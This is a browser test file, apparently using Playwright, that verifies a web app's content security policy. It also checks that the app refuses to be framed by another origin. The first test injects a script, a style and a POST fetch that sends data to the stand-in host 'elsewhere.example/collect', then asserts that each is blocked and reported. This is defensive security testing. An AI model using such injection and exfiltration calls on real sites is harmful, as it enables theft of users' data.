// The built page's content security policy holds in the browser: what an
// injected script or style would do is refused, and reported (which fails any
// other browser test), and no other site may frame the app.
import assert from 'node:assert/strict';
import { test } from 'node:test';
import { APP_ORIGIN, browserSession, until } from './harness.mjs';

const e2e = browserSession();

test('the page carries its policy as a tag and as a header, and what injected code tries is refused and reported', async () => {
  const response = await e2e.page.goto(new URL('/', APP_ORIGIN).href);
  const page = e2e.page;
  await page.getByTestId('Home').waitFor();
  const meta = await page.getAttribute('meta[http-equiv="Content-Security-Policy"]', 'content');
  assert.equal(response.headers()['content-security-policy'], `${meta}; frame-ancestors 'none'`);
  assert.doesNotMatch(meta, /unsafe-inline|'unsafe-eval'/);
  assert.deepEqual(e2e.takePolicyViolations(), [], 'the app itself is refused nothing');

  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.injectedRan = true;';
    document.head.append(script);
    const style = document.createElement('style');
    style.textContent = 'body { display: none; }';
    document.head.append(style);
    const sent = await fetch('https://elsewhere.example/collect', { method: 'POST', body: 'name' }).then(
      () => true,
      () => false,
    );
    return { ran: window.injectedRan === true, styled: style.sheet !== null, sent };
  });
  assert.deepEqual(outcome, { ran: false, styled: false, sent: false });
  // The reports come from the page one by one: wait for all three kinds.
  const directives = ['script-src-elem', 'style-src-elem', 'connect-src'];
  const reported = () => directives.every((name) => e2e.policyViolations.some((line) => line.startsWith(`${name} blocked`)));
  await until(reported, { what: () => `a report of each refusal, got: ${e2e.policyViolations.join('\n')}` });
  e2e.takePolicyViolations();
});

test('another site cannot show the app in a frame', async () => {
  const page = e2e.page;
  await page.route('http://framer.example/', (route) =>
    route.fulfill({ contentType: 'text/html', body: `<iframe src="${APP_ORIGIN}/" width="390" height="600"></iframe>` }),
  );
  await page.goto('http://framer.example/');
  // The browser puts its own error page in the frame instead of the app.
  const frameUrl = () =>
    page
      .frames()
      .find((frame) => frame !== page.mainFrame())
      ?.url();
  await until(() => frameUrl()?.startsWith('chrome-error:'), {
    what: () => `the browser's error page in the frame, not ${frameUrl()}`,
  });
});
